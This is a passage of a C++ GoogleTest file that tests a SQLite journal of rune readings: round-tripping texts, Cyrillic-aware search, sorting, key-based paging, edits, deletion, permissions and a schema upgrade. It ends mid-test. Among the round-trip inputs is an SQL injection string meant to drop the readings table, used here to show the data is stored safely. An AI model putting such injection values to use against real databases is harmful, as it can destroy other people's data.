/*
 * Runs the reading journal against real SQLite files in temporary folders and checks what it
 * stores, finds, pages, exports and refuses. Small builders make templates, readings and filters,
 * and two fixtures record known sets whose ids the tests refer to by index. A second, plain SQLite
 * connection looks into the same file or alters it, mostly while the journal is closed or before
 * it is opened. Tests of kills, size limits, permissions and concurrent writers fork a child and
 * judge it by its exit status, a pipe, or the file it leaves behind.
 */
#include "journal/Journal.h"

#include <gtest/gtest.h>
#include <sqlite3.h>

#include <algorithm>
#include <csignal>
#include <map>
#include <cstdio>
#include <random>
#include <set>

#include <sys/resource.h>
#include <sys/stat.h>
#include <sys/wait.h>
#include <unistd.h>

#include "damaged_journal.h"
#include "helpers.h"
#include "knowledge/Cp1251.h"

namespace fs = std::filesystem;
using TKind = TJournalError::TKind;

namespace {

// Template names and meanings are kept in CP1251, while a reading's question, notes and outcome
// stay UTF-8. Only texts meant for a template go through this.
std::string Cp(const std::string& utf8) {
  std::string out;
  Utf8ToCp1251(utf8, out);
  return out;
}

// Lays the positions out in one row, so the number of columns equals their number, and cycles the
// kinds 0, 1, 2. Five positions get kinds 0 1 2 0 1 and the meanings "Значение 0" to "Значение 4",
// which later tests compare by text.
TRuneDeskTpl Template(const std::string& name, int positions) {
  TRuneDeskTpl tpl;
  tpl.name = Cp(name);
  tpl.cols = positions;
  tpl.rows = 1;
  for (int i = 0; i < positions; ++i) {
    tpl.positions.push_back({i, 0, static_cast<int8_t>(i % 3)});
    tpl.meanings.push_back(Cp("Значение " + std::to_string(i)));
  }
  return tpl;
}

// A reading of `tpl` whose runes are `first`, `first`+1, ... (mod 25), every third reversed.
TJournalReading Reading(const TRuneDeskTpl& tpl, int first, int64_t castUtcMs, const std::string& question = {}) {
  TJournalReading r;
  r.castUtcMs = castUtcMs;
  r.utcOffsetMin = 180;
  r.tpl = tpl;
  // Consecutive numbers mod 25 stay distinct for up to 25 positions, which matters because Record
  // refuses a rune that occurs twice. With first = 24 and three positions the runes are 24, 0 and
  // a reversed 1.
  for (std::size_t i = 0; i < tpl.positions.size(); ++i)
    r.runes.push_back({static_cast<int32_t>((first + static_cast<int>(i)) % 25), i % 3 != 2});
  r.question = question;
  return r;
}

// Compares what a caller hands to Record. The times at which texts were changed are left out,
// since they come from SetText and not from the recorded reading.
void ExpectSame(const TJournalReading& a, const TJournalReading& b) {
  EXPECT_EQ(a.castUtcMs, b.castUtcMs);
  EXPECT_EQ(a.utcOffsetMin, b.utcOffsetMin);
  EXPECT_EQ(a.source, b.source);
  EXPECT_EQ(a.tpl.name, b.tpl.name);
  EXPECT_EQ(a.tpl.cols, b.tpl.cols);
  EXPECT_EQ(a.tpl.rows, b.tpl.rows);
  EXPECT_EQ(a.tpl.meanings, b.tpl.meanings);
  // The size checks are fatal so that the indexing below cannot run past the shorter vector. A
  // fatal check ends only this helper; the calling test goes on.
  ASSERT_EQ(a.tpl.positions.size(), b.tpl.positions.size());
  for (std::size_t i = 0; i < a.tpl.positions.size(); ++i) {
    EXPECT_EQ(a.tpl.positions[i].col, b.tpl.positions[i].col);
    EXPECT_EQ(a.tpl.positions[i].row, b.tpl.positions[i].row);
    EXPECT_EQ(a.tpl.positions[i].kind, b.tpl.positions[i].kind);
  }
  ASSERT_EQ(a.runes.size(), b.runes.size());
  for (std::size_t i = 0; i < a.runes.size(); ++i) {
    EXPECT_EQ(a.runes[i].rune, b.runes[i].rune);
    EXPECT_EQ(a.runes[i].upright, b.runes[i].upright);
  }
  EXPECT_EQ(a.question, b.question);
  EXPECT_EQ(a.notes, b.notes);
  EXPECT_EQ(a.outcome, b.outcome);
}

// A raw connection, for looking at and damaging files the way other programs would.
struct TRaw {
  // SQLite creates the file when it is missing, and one test uses that to build another program's
  // database from nothing.
  explicit TRaw(const fs::path& path) { sqlite3_open(path.string().c_str(), &db); }
  ~TRaw() { sqlite3_close(db); }
  void Exec(const std::string& sql) { ASSERT_EQ(sqlite3_exec(db, sql.c_str(), nullptr, nullptr, nullptr), SQLITE_OK) << sqlite3_errmsg(db); }
  int64_t Int(const std::string& sql) {
    sqlite3_stmt* stmt = nullptr;
    sqlite3_prepare_v2(db, sql.c_str(), -1, &stmt, nullptr);
    // -1 stands for both a query that gave no row and one that did not prepare, so neither can
    // pass for an expected count or version.
    const int64_t value = sqlite3_step(stmt) == SQLITE_ROW ? sqlite3_column_int64(stmt, 0) : -1;
    sqlite3_finalize(stmt);
    return value;
  }
  std::string Text(const std::string& sql) {
    sqlite3_stmt* stmt = nullptr;
    sqlite3_prepare_v2(db, sql.c_str(), -1, &stmt, nullptr);
    // The text belongs to the statement and goes away with sqlite3_finalize, so it is copied into
    // the string first.
    std::string value = sqlite3_step(stmt) == SQLITE_ROW ? reinterpret_cast<const char*>(sqlite3_column_text(stmt, 0)) : "";
    sqlite3_finalize(stmt);
    return value;
  }
  sqlite3* db = nullptr;
};

// Opens the journal only to see it fail and returns the kind of the failure. The error must also
// name the path that was asked for and carry a message.
TKind OpenFails(const fs::path& path) {
  try {
    TJournal journal(path);
  } catch (const TJournalError& error) {
    EXPECT_EQ(error.path, path);
    EXPECT_FALSE(std::string(error.what()).empty());
    return error.kind;
  }
  ADD_FAILURE() << "opened " << path;
  // Reached only when the opening succeeded, which is already recorded as a failure. No caller
  // expects WriteFailed, so their comparison fails as well.
  return TKind::WriteFailed;
}

TJournalFilter Words(const std::string& text) {
  TJournalFilter f;
  f.text = text;
  return f;
}
// With the default lie a rune matches whether it fell upright or reversed.
TJournalFilter RuneIs(int rune, TRuneLie lie = TRuneLie::Any) {
  TJournalFilter f;
  f.rune = rune;
  f.lie = lie;
  return f;
}
// The start belongs to the period and the end does not; nullopt leaves that side open. From Jan1 +
// Day to Jan1 + 3 * Day takes in days 1 and 2 but not day 3.
TJournalFilter Period(std::optional<int64_t> from, std::optional<int64_t> to) {
  TJournalFilter f;
  f.fromUtcMs = from;
  f.toUtcMs = to;
  return f;
}

constexpr int64_t Day = 86400000;
constexpr int64_t Jan1 = 1767225600000;  // 2026-01-01 00:00 UTC

// Five readings of two spreads over five days, with texts that the search must tell apart.
struct TFiveReadings {
  // Declared before the journal because members are built in this order and destroyed in reverse:
  // the folder must exist before the file is opened and outlive the open connection.
  TempDir dir;
  TJournal journal{dir.Path() / "journal.sqlite"};
  TRuneDeskTpl three = Template("Три руны", 3);
  TRuneDeskTpl cross = Template("Крест", 5);
  // In the order of recording, so that index i here is reading i of the list below; the tests
  // speak of readings by that index.
  std::vector<int64_t> ids;
  TFiveReadings() {
    std::vector<TJournalReading> readings = {
        Reading(three, 0, Jan1, "Что ждёт ЛЮБОВЬ?"),    // runes 0 1 2(reversed)
        Reading(cross, 10, Jan1 + Day, "Ёлка или ель"),  // 10 11 12r 13 14
        Reading(three, 1, Jan1 + 2 * Day, "работа"),     // 1 2 3r
        Reading(cross, 2, Jan1 + 3 * Day, "йод"),        // 2 3 4r 5 6
        Reading(three, 20, Jan1 + 4 * Day),              // 20 21 22r
    };
    // These fields are not parameters of Reading, so they are set afterwards. The notes hold
    // "любовника", which begins with "люб" but not with "любовь", and so part a search for a
    // word's start from one for the longer word.
    readings[2].notes = "Про любовника ни слова";
    readings[3].outcome = "100% \"так\" и вышло";
    readings[4].source = TReadingSource::Entered;
    ids = journal.RecordAll(readings);
  }
  // Turns indexes of the fixture's readings into the ids the journal gave them, keeping the order,
  // so that expected results can be written as short lists.
  std::vector<int64_t> Ids(const std::vector<int>& which) const {
    std::vector<int64_t> out;
    for (int i : which) out.push_back(ids[static_cast<std::size_t>(i)]);
    return out;
  }
};

// Readings with many ties on every sort key: a few spreads, questions that differ only in case
// or in «ё», and casts that share their time, so that only the cast time and the id part them.
struct TTiedReadings {
  // The folder comes before the journal here too, so that it is removed only after the file is
  // closed.
  TempDir dir;
  TJournal journal{dir.Path() / "journal.sqlite"};
  std::vector<int64_t> ids;
  TTiedReadings() {
    const TRuneDeskTpl spreads[] = {Template("Три руны", 3), Template("крест", 5), Template("Ёлка", 2),
                                    Template("елка", 1)};
    const char* const questions[] = {"", "Да", "да", "Ёж", "еж", "жук", "Что ждёт любовь?", "любовь"};
    std::vector<TJournalReading> readings;
    // Three readings in a row share a cast time, which gives 50 days for 150 readings. The step of
    // 5 through eight questions visits each of them: reading 149 gets spread 149 % 4 = 1, question
    // 745 % 8 = 1 and day 49.
    for (int i = 0; i < 150; ++i)
      readings.push_back(Reading(spreads[i % 4], (i * 7) % 25, Jan1 + (i / 3) * Day, questions[(i * 5) % 8]));
    ids = journal.RecordAll(readings);
  }
};

// Every page after `after`, `limit` rows at a time, each from the key of the one before, to the end.
std::vector<int64_t> PageThrough(const TJournal& journal, const TJournalFilter& filter, TJournalSort sort,
                                 bool descending, int64_t limit, TRowKey after = {}, int64_t passing = -1) {
  // An empty `after` starts at the first row, and a `passing` of -1 leaves the number of matching
  // rows untold. The ids are gathered in page order, so the result can be compared directly with
  // Find.
  std::vector<int64_t> ids;
  // No more pages than rows: a key that does not move on would page forever.
  for (int64_t pages = 0; pages <= journal.Count({}); ++pages) {
    const TReadingPage page = journal.Page(filter, sort, descending, after, 0, limit, passing);
    for (const TReadingRow& row : page.rows) ids.push_back(row.id);
    // A page that is not full is the last one. When the rows divide evenly by the limit, one more
    // empty page is read: 150 rows taken one at a time need 151 pages, which is just what the
    // loop's bound allows.
    if (static_cast<int64_t>(page.rows.size()) < limit) return ids;
    after = page.last;
  }
  ADD_FAILURE() << "the pages do not end";
  return ids;
}

}  // namespace

// Texts go in and come out byte for byte, whether they hold quotes, SQL, control characters, NUL,
// broken UTF-8 or a megabyte of letters.
TEST(Journal, ReadingsComeBackAsStoredWhateverTheirText) {
  TempDir dir;
  std::string control;
  for (int c = 1; c < 32; ++c) control += static_cast<char>(c);
  const std::string megabyte(1 << 20, 'z');
  // The text with a NUL inside is given with its length, 9 bytes, because a constructor from a
  // plain literal would stop at the NUL and leave only "zero".
  const std::vector<std::string> texts = {
      "", "Обычный вопрос", "'; DROP TABLE readings; --", "100% \"кавычки\" и %s %n", control,
      std::string("zero\0byte", 9), "\xFF\xFE broken \xC3 UTF-8 \xE2\x82", megabyte,
  };
  TJournal journal(dir.Path() / "journal.sqlite");
  TRuneDeskTpl tpl = Template("Крест ; \"кавычки\"", 13);
  tpl.positions[4].col = -7;  // positions outside the grid are kept as they are
  tpl.meanings.push_back(std::string("\0\x98\xFF", 3));  // a meaning more than positions
  for (const std::string& text : texts) {
    TJournalReading reading = Reading(tpl, 5, Jan1, text);
    // The added letters make question, notes and outcome differ even for the empty text, so a
    // mix-up of columns would show.
    reading.notes = text + "n";
    reading.outcome = "o" + text;
    reading.source = TReadingSource::Entered;
    const auto loaded = journal.Load(journal.Record(reading));
    ASSERT_TRUE(loaded);
    ExpectSame(*loaded, reading);
  }
  // An id that was never recorded gives an empty result and not an exception.
  EXPECT_FALSE(journal.Load(999999));
}

// A spread holds each rune at most once, and runes are numbered 0 to 24. The cases are one rune
// twice, lying both ways, and the numbers just past either end; each is refused, and the journal
// stays empty.
TEST(Journal, RefusesRunesThatNoSpreadHolds) {
  TempDir dir;
  TJournal journal(dir.Path() / "journal.sqlite");
  const TRuneDeskTpl tpl = Template("Две", 2);
  for (const std::vector<TRune>& runes : {std::vector<TRune>{{3, true}, {3, false}}, std::vector<TRune>{{25, true}},
                                           std::vector<TRune>{{-1, true}}}) {
    TJournalReading reading = Reading(tpl, 0, Jan1);
    reading.runes = runes;
    EXPECT_THROW(journal.Record(reading), TJournalError);
  }
  EXPECT_EQ(journal.Count({}), 0);
}

TEST(Journal, FiltersAndSearch) {
  // The search tests lean on the exact texts and runes of this fixture. A change to one of its
  // readings may alter the expected lists in several tests.
  TFiveReadings f;
  struct Case {
    const char* name;
    TJournalFilter filter;
    std::vector<int> expected;  // newest first
  };
  // The numbers are fixture indexes, newest cast first. Rune 2 lies reversed in reading 0 and
  // upright in 2 and 3, so asking for either lie gives 3, 2, 0 and asking for upright gives 3, 2.
  const Case cases[] = {
      {"everything", {}, {4, 3, 2, 1, 0}},
      {"a word in any case", Words("любовь"), {0}},
      {"a word's start, also in the notes", Words("ЛюБ"), {2, 0}},
      {"every word must be there", Words("люб что"), {0}},
      {"«ё» is found as «е»", Words("ёлка"), {1}},
      {"and «е» finds «ё»", Words("ЕЛКА"), {1}},
      {"«й» is not «и»", Words("йод"), {3}},
      {"the spread's name", Words("крест"), {3, 1}},
      {"the outcome, past its punctuation", Words("\"так\""), {3}},
      {"query syntax is only text", Words("NEAR( OR * \" - ^"), {}},
      {"punctuation alone searches nothing", Words(" % -- "), {4, 3, 2, 1, 0}},
      {"a rune", RuneIs(2), {3, 2, 0}},
      {"a rune upright", RuneIs(2, TRuneLie::Upright), {3, 2}},
      {"a rune reversed", RuneIs(2, TRuneLie::Reversed), {0}},
      {"a rune that never fell", RuneIs(24), {}},
      {"a period, its end left out", Period(Jan1 + Day, Jan1 + 3 * Day), {2, 1}},
      {"from a day on", Period(Jan1 + 3 * Day, std::nullopt), {4, 3}},
      {"a word and a rune", [] {
         // The conditions narrow each other: rune 2 upright leaves readings 3 and 2, "люб" leaves
         // 2 and 0, and only 2 passes both.
         TJournalFilter f = RuneIs(2, TRuneLie::Upright);
         f.text = "люб";
         return f;
       }(), {2}},
      {"all together", [] {
         // Reading 3 holds 2, 3, 4 reversed, 5, 6, so rune, word and period meet in it alone.
         TJournalFilter f = RuneIs(4, TRuneLie::Reversed);
         f.text = "йод";
         f.fromUtcMs = Jan1;
         return f;
       }(), {3}},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.name);
    EXPECT_EQ(f.journal.Find(c.filter), f.Ids(c.expected));
    // Count must agree with Find for the same filter, the filter without words and the one that
    // matches nothing included.
    EXPECT_EQ(f.journal.Count(c.filter), static_cast<int64_t>(c.expected.size()));
  }
}

TEST(Journal, SortsByEachColumn) {
  TFiveReadings f;
  EXPECT_EQ(f.journal.Find({}, TJournalSort::Date, false), f.Ids({0, 1, 2, 3, 4}));
  // Case folded, «Ё» after «е» and before «ж», not after «я» where its code lies.
  EXPECT_EQ(f.journal.Find({}, TJournalSort::Question, false), f.Ids({4, 1, 3, 2, 0}));
  // Equal names are parted by the cast time in the same direction as the column: "Три руны" comes
  // first downwards with 4, 2, 0, then "Крест" with 3, 1.
  EXPECT_EQ(f.journal.Find({}, TJournalSort::Spread, true), f.Ids({4, 2, 0, 3, 1}));
  // The first rune already decides here: the readings start with 0, 10, 1, 2 and 20, which gives
  // the order 0, 2, 3, 1, 4.
  EXPECT_EQ(f.journal.Find({}, TJournalSort::Runes, false), f.Ids({0, 2, 3, 1, 4}));
}

// Find sorts the whole result and serves as the reference. Paging by key, with and without a known
// count, jumping by offset and asking for a reading's place must agree with it for each filter,
// column and direction.
TEST(Journal, PagesByKeyGiveTheOrderOfAFullSort) {
  TTiedReadings f;
  // Each filter must leave more than a dozen readings for the checks below. "любовь" occurs in two
  // of the eight questions and keeps 37 of the 150, and the period keeps 30 days of three casts,
  // 90 readings.
  const TJournalFilter filters[] = {{}, Words("любовь"), RuneIs(3), Period(Jan1 + 10 * Day, Jan1 + 40 * Day)};
  for (const TJournalFilter& filter : filters) {
    for (const TJournalSort sort :
         {TJournalSort::Date, TJournalSort::Spread, TJournalSort::Question, TJournalSort::Runes}) {
      for (const bool descending : {true, false}) {
        SCOPED_TRACE(testing::Message() << "filter «" << filter.text << "» rune " << filter.rune << " sort "
                                        << static_cast<int>(sort) << (descending ? " down" : " up"));
        const std::vector<int64_t> all = f.journal.Find(filter, sort, descending);
        // The jump below reads up to index 11 of this list, and a page of seven must not hold the
        // whole result, or paging would go untested.
        ASSERT_GT(all.size(), 12u);
        EXPECT_EQ(PageThrough(f.journal, filter, sort, descending, 7), all);
        // Told how many pass, the journal may read the readings in another way: the same rows.
        EXPECT_EQ(PageThrough(f.journal, filter, sort, descending, 7, {}, f.journal.Count(filter)), all);
        // A jump ahead: a known page's key and an offset land where the full sort has it.
        const TReadingPage first = f.journal.Page(filter, sort, descending, {}, 0, 4);
        // The first page covers indexes 0 to 3 and its key marks index 3. An offset of 5 passes
        // over 4 to 8, so the three rows are 9, 10 and 11.
        const TReadingPage far = f.journal.Page(filter, sort, descending, first.last, 5, 3);
        ASSERT_EQ(far.rows.size(), 3u);
        for (std::size_t i = 0; i < far.rows.size(); ++i) EXPECT_EQ(far.rows[i].id, all[9 + i]);
        // The last part of a key is the reading's id. It parts rows that agree in column and cast
        // time; without it a page boundary inside such a group could repeat or drop rows.
        EXPECT_EQ(far.first.values.back(), TSortValue(all[9]));
        EXPECT_EQ(f.journal.Page(filter, sort, descending, {}, 2, 1).rows.at(0).id, all[2]);
        // A place counts from 0 within the filtered and sorted list, so it is the index in the
        // full sort.
        for (std::size_t i = 0; i < all.size(); i += 3)
          EXPECT_EQ(f.journal.PlaceOf(all[i], filter, sort, descending), static_cast<int64_t>(i));
      }
    }
    EXPECT_EQ(f.journal.Count(filter), static_cast<int64_t>(f.journal.Find(filter).size()));
  }
  const TReadingPage page = f.journal.Page({}, TJournalSort::Date, true, {}, 0, 2);
  ASSERT_EQ(page.rows.size(), 2u);
  // Readings 147, 148 and 149 share the latest cast time. Downwards the id runs down too, so the
  // last one recorded comes first, with the spread "крест" and the question "Да".
  EXPECT_EQ(page.rows[0].id, f.ids.back());
  EXPECT_EQ(page.rows[0].spread, "крест");
  EXPECT_EQ(page.rows[0].question, "Да");
  EXPECT_EQ(page.rows[0].runes.size(), 5u);
  // No place is given both for a reading that the filter leaves out and, below, for an id that
  // does not exist.
  EXPECT_FALSE(f.journal.PlaceOf(f.ids[0], Words("нет такого"), TJournalSort::Date, true));
  EXPECT_FALSE(f.journal.PlaceOf(999999, {}, TJournalSort::Date, true));
  EXPECT_TRUE(f.journal.Page(Words("нет такого"), TJournalSort::Date, true).rows.empty());
}

// A file written by something else may hold any type in any column: a page goes on after its
// key as the full sort orders it, whatever the types.
TEST(Journal, PagesKeepTheOrderOverStoredValuesOfAnyType) {
  TTiedReadings f;
  {
    // The inner block closes this connection before the journal starts to page.
    TRaw raw(f.journal.Path());
    // SQLite does not hold a column to its declared type. Adding a half makes the time a real
    // number, which still sorts among the integers but would lose its place if the key were cut to
    // a whole number.
    raw.Exec("UPDATE readings SET cast_utc = cast_utc + 0.5 WHERE id % 7 = 0");
    // A blob sorts after any text in SQLite, whatever its bytes, so these rows form a group of
    // their own at one end of the order. The runes below get the reverse treatment: a text among
    // blobs, which sorts before them.
    raw.Exec("UPDATE readings SET spread = x'C3', question = x'00' WHERE id % 11 = 0");
    raw.Exec("UPDATE readings SET runes = 'текст' WHERE id % 13 = 0");
  }
  for (const TJournalSort sort : {TJournalSort::Date, TJournalSort::Spread, TJournalSort::Question, TJournalSort::Runes}) {
    for (const bool descending : {true, false}) {
      SCOPED_TRACE(testing::Message() << static_cast<int>(sort) << (descending ? " down" : " up"));
      // A page of one row: every row's key is gone on from.
      EXPECT_EQ(PageThrough(f.journal, {}, sort, descending, 1), f.journal.Find({}, sort, descending));
    }
  }
}

// A key holds the values of its row and not a row number, so paging can go on although that row is
// gone and others have come in ahead of it.
TEST(Journal, PagingGoesOnRightWhenReadingsComeAndGoBetweenPages) {
  TTiedReadings f;
  const TRuneDeskTpl tpl = Template("Три руны", 3);
  struct Case {
    TJournalSort sort;
    bool descending;
    TJournalReading first, last;  // sorting before the first page and after every reading
  };
  // The second case runs on the journal as the first one changed it. Its new first reading ties in
  // question and cast time with one the first case added, so the id puts it second, still well
  // inside the first page.
  const Case cases[] = {
      {TJournalSort::Date, true, Reading(tpl, 1, Jan1 + 999 * Day), Reading(tpl, 1, Jan1 - Day)},
      {TJournalSort::Question, false, Reading(tpl, 1, Jan1 - Day, ""), Reading(tpl, 1, Jan1, "Яблоко")},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(static_cast<int>(c.sort));
    const TReadingPage shown = f.journal.Page({}, c.sort, c.descending, {}, 0, 10);
    std::set<int64_t> seen;
    for (const TReadingRow& row : shown.rows) seen.insert(row.id);
    // The page's last reading is deleted (its key still marks the place), so is one not yet
    // shown; one reading comes before the place, one after everything.
    const std::vector<int64_t> before = f.journal.Find({}, c.sort, c.descending);
    // Ten readings were shown, so index 20 is one the reader has not yet reached; the later pages
    // must do without it.
    f.journal.Delete(std::vector<int64_t>{shown.rows.back().id, before[20]});
    const int64_t passed = f.journal.Record(c.first);
    const int64_t added = f.journal.Record(c.last);
    std::vector<int64_t> expected;
    // What should follow is the present order without the rows already shown and without the
    // reading that came in ahead of them.
    for (const int64_t id : f.journal.Find({}, c.sort, c.descending)) {
      if (!seen.count(id) && id != passed) expected.push_back(id);
    }
    // Makes sure that the added reading really sorts last; otherwise the comparison below would
    // not test the end of the list.
    ASSERT_EQ(expected.back(), added);
    // Paging starts from the key of a row that was just deleted.
    EXPECT_EQ(PageThrough(f.journal, {}, c.sort, c.descending, 9, shown.last), expected);
  }
}

TEST(Journal, RowsRunesAndCounts) {
  TFiveReadings f;
  // The rows come back in the order asked for, not by date, and an unknown id is left out without
  // leaving a gap.
  const std::vector<int64_t> asked = {f.ids[3], 424242, f.ids[0]};
  const auto rows = f.journal.Rows(asked);
  ASSERT_EQ(rows.size(), 2u);
  EXPECT_EQ(rows[0].id, f.ids[3]);
  EXPECT_EQ(rows[0].spread, "Крест");
  EXPECT_EQ(rows[0].question, "йод");
  EXPECT_EQ(rows[0].castUtcMs, Jan1 + 3 * Day);
  EXPECT_EQ(rows[0].utcOffsetMin, 180);
  ASSERT_EQ(rows[0].runes.size(), 5u);
  EXPECT_EQ(rows[0].runes[2].rune, 4);
  EXPECT_FALSE(rows[0].runes[2].upright);
  EXPECT_EQ(rows[1].id, f.ids[0]);

  // Readings 2, 3 and 4 remain, with 3, 5 and 3 runes. The runes of all three lie in one flat list
  // of 11, and RunesOf(i) gives the part that belongs to reading i.
  const TJournalRunes runes = f.journal.Runes(Period(Jan1 + 2 * Day, std::nullopt));
  ASSERT_EQ(runes.size(), 3u);
  ASSERT_EQ(runes.sources.size(), 3u);
  // The order of the readings is not promised here, so the sizes are sorted before the comparison
  // and the entered reading is found by its source.
  std::vector<std::size_t> sizes;
  for (std::size_t i = 0; i < runes.size(); ++i) {
    sizes.push_back(runes.RunesOf(i).size());
    if (runes.sources[i] == TReadingSource::Entered) {
      ASSERT_EQ(runes.RunesOf(i).size(), 3u);
      EXPECT_EQ(runes.RunesOf(i)[0].rune, 20);
      EXPECT_FALSE(runes.RunesOf(i)[2].upright);
    }
  }
  EXPECT_EQ(std::count(runes.sources.begin(), runes.sources.end(), TReadingSource::Entered), 1);
  std::sort(sizes.begin(), sizes.end());
  EXPECT_EQ(sizes, (std::vector<std::size_t>{3, 3, 5}));
  EXPECT_EQ(runes.runes.size(), 11u);

  // The result is indexed by rune number. Rune 2 is upright in readings 2 and 3 and reversed in
  // reading 0.
  const auto all = f.journal.CountRunes({});
  EXPECT_EQ(all[2].upright, 2);
  EXPECT_EQ(all[2].reversed, 1);
  EXPECT_EQ(all[24].upright + all[24].reversed, 0);
  int64_t total = 0;
  for (const TRuneCount& c : all) total += c.upright + c.reversed;
  // 3 + 5 + 3 + 5 + 3 runes: each fallen rune is counted exactly once.
  EXPECT_EQ(total, 19);
  // The filter narrows the counts as well: of the two "Крест" readings only reading 1 holds rune
  // 12, as its third rune and so reversed.
  EXPECT_EQ(f.journal.CountRunes(Words("крест"))[12].reversed, 1);
}

TEST(Journal, TextsChangeInPlaceAndTheSearchFollows) {
  TFiveReadings f;
  const int64_t id = f.ids[0];
  // SetText answers whether the text was kept whole. The time passed along is stored for that one
  // text, so each of the three has its own.
  EXPECT_TRUE(f.journal.SetText(id, TReadingText::Question, "Новая судьба", Jan1 + 10));
  EXPECT_TRUE(f.journal.SetText(id, TReadingText::Notes, "заметка", Jan1 + 11));
  EXPECT_TRUE(f.journal.SetText(id, TReadingText::Outcome, "сбылось", Jan1 + 12));
  const auto r = f.journal.Load(id);
  ASSERT_TRUE(r);
  EXPECT_EQ(r->question, "Новая судьба");
  EXPECT_EQ(r->questionChanged, Jan1 + 10);
  EXPECT_EQ(r->notes, "заметка");
  EXPECT_EQ(r->notesChanged, Jan1 + 11);
  EXPECT_EQ(r->outcomeChanged, Jan1 + 12);
  // Reading 0 lost the word with its old question, and "любовника" in the notes of reading 2 does
  // not begin with "любовь".
  EXPECT_TRUE(f.journal.Find(Words("любовь")).empty());
  // The words of a search may stand in different texts of one reading: here one is in the
  // question, the other in the outcome.
  EXPECT_EQ(f.journal.Find(Words("судьба сбылось")), f.Ids({0}));
  // The index holds «ё» as «е», the reading keeps it as written; a changed text leaves no old word.
  EXPECT_TRUE(f.journal.SetText(id, TReadingText::Notes, "всё пройдёт", Jan1 + 13));
  EXPECT_EQ(f.journal.Find(Words("все пройдет")), f.Ids({0}));
  EXPECT_EQ(f.journal.Load(id)->notes, "всё пройдёт");
  EXPECT_TRUE(f.journal.Find(Words("заметка")).empty());
  EXPECT_EQ(f.journal.Count({}), 5);

  // Too long: cut before the character that would cross the limit.
  const std::string tooLong = std::string(TextLimit - 1, 'a') + "ж";
  // "ж" takes two bytes in UTF-8, so the text is one byte over the limit. Cutting at the limit
  // itself would leave half a character; dropping the whole letter leaves TextLimit - 1 bytes, and
  // the answer false reports the cut.
  EXPECT_FALSE(f.journal.SetText(id, TReadingText::Notes, tooLong));
  EXPECT_EQ(f.journal.Load(id)->notes, std::string(TextLimit - 1, 'a'));
  // A reading deleted meanwhile (by another copy of the program) is not brought back.
  f.journal.Delete(f.Ids({1}));
  // Still true, since false speaks of a shortened text and nothing was shortened here.
  EXPECT_TRUE(f.journal.SetText(f.ids[1], TReadingText::Question, "x"));
  EXPECT_FALSE(f.journal.Load(f.ids[1]));
}

TEST(Journal, DeleteTakesTheReadingFromEveryQuery) {
  TFiveReadings f;
  // The id that does not exist is passed over and does not stop the others from being deleted.
  const std::vector<int64_t> gone = {f.ids[0], f.ids[3], 777777};
  f.journal.Delete(gone);
  EXPECT_EQ(f.journal.Find({}), f.Ids({4, 2, 1}));
  EXPECT_EQ(f.journal.Find(RuneIs(2)), f.Ids({2}));
  EXPECT_TRUE(f.journal.Find(Words("йод")).empty());
  EXPECT_EQ(f.journal.CountRunes({})[2].upright, 1);
  TRaw raw(f.journal.Path());
  // Runes have rows of their own and must go with their reading. The remaining readings 1, 2 and 4
  // leave 5 + 3 + 3 = 11.
  EXPECT_EQ(raw.Int("SELECT count(*) FROM reading_runes"), 11);
  EXPECT_EQ(raw.Text("PRAGMA integrity_check"), "ok");
}

TEST(Journal, KeepsTheTemplateAsItWasWhenTheFileChangesLater) {
  TFiveReadings f;
  // Only the caller's template changes here. Readings recorded earlier refer to the template
  // stored with them, so they keep the old meanings and all three positions.
  f.three.meanings[0] = Cp("Прошлое, переписанное");
  f.three.positions.pop_back();
  const int64_t later = f.journal.Record(Reading(f.three, 7, Jan1 + 9 * Day));
  EXPECT_EQ(f.journal.Load(f.ids[0])->tpl.meanings[0], Cp("Значение 0"));
  EXPECT_EQ(f.journal.Load(f.ids[0])->tpl.positions.size(), 3u);
  EXPECT_EQ(f.journal.Load(later)->tpl.meanings[0], Cp("Прошлое, переписанное"));
  TRaw raw(f.journal.Path());
  // "Три руны" before the change, "Крест", and "Три руны" after it; the six readings share these
  // three rows.
  EXPECT_EQ(raw.Int("SELECT count(*) FROM templates"), 3);  // each distinct template once
}

TEST(Journal, NewFileIsTheOwnersOnlyAndInItsOwnFolder) {
  TempDir dir;
  // Neither "data" nor "velanta" exists yet, so opening has to create both folders as well as the
  // file.
  const fs::path path = dir.Path() / "data" / "velanta" / "journal.sqlite";
  { TJournal journal(path); }
  // Read and write for the owner alone, and below the same for the folder with the right to enter
  // it. The mask drops the special bits, which are not under test.
  EXPECT_EQ(fs::status(path).permissions() & fs::perms::all, fs::perms::owner_read | fs::perms::owner_write);
  EXPECT_EQ(fs::status(path.parent_path()).permissions() & fs::perms::all, fs::perms::owner_all);
  TRaw raw(path);
  EXPECT_EQ(raw.Int("PRAGMA user_version"), TJournal::SchemaVersion);
  // The write-ahead log mode is stored in the file itself, which is why another connection can see
  // it.
  EXPECT_EQ(raw.Text("PRAGMA journal_mode"), "wal");
}

TEST(Journal, UpgradesAVersionOneFile) {
  TempDir dir;
  const fs::path path = dir.Path() / "journal.sqlite";
  {
    TRaw raw(path);
    // Writes the old layout out by hand, so that the test does not depend on present code to make
    // an old file. It has no column for a reading's source or for the times of text changes. In
    // the runes blob, 03 is rune 3 upright and 95 is 21 with the high bit set, that is, reversed,
    // matching the two rows of reading_runes.
    raw.Exec(R"sql(
CREATE TABLE templates(id INTEGER PRIMARY KEY, name BLOB NOT NULL, cols INTEGER NOT NULL,
  rows INTEGER NOT NULL, body BLOB NOT NULL, UNIQUE(name, cols, rows, body));
CREATE TABLE readings(id INTEGER PRIMARY KEY, cast_utc INTEGER NOT NULL, utc_offset INTEGER NOT NULL,
  template_id INTEGER NOT NULL REFERENCES templates(id), spread TEXT NOT NULL, runes BLOB NOT NULL,
  question TEXT NOT NULL DEFAULT '', notes TEXT NOT NULL DEFAULT '', outcome TEXT NOT NULL DEFAULT '');
CREATE TABLE reading_runes(reading_id INTEGER NOT NULL REFERENCES readings(id) ON DELETE CASCADE,
  rune INTEGER NOT NULL, upright INTEGER NOT NULL, PRIMARY KEY(reading_id, rune)) WITHOUT ROWID;
CREATE INDEX readings_cast ON readings(cast_utc);
CREATE INDEX reading_runes_rune ON reading_runes(rune, upright, reading_id);
-- "Две": two positions (0,0) kind 0 and (1,0) kind 1; meanings "Было", "Будет" (CP1251)
INSERT INTO templates VALUES (1, X'C4E2E5', 2, 1,
  X'02000000' || X'000000000000000000' || X'010000000000000001' ||
  X'02000000' || X'04000000C1FBEBEE' || X'05000000C1F3E4E5F2');
